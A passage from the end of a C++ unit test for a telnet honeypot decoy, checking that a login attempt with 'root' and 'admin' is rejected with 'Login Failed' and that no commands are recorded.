    decoys::TelnetConversation c(greeting_at_once());
    (void)c.start();
    EXPECT_NE(type(c, "root\r\nadmin\r\n").find("Login Failed"), std::string::npos);
    EXPECT_FALSE(c.record.extra.contains("commands"));
    EXPECT_FALSE(c.longer_limits().has_value());
}

} // namespace
} // namespace vantrel
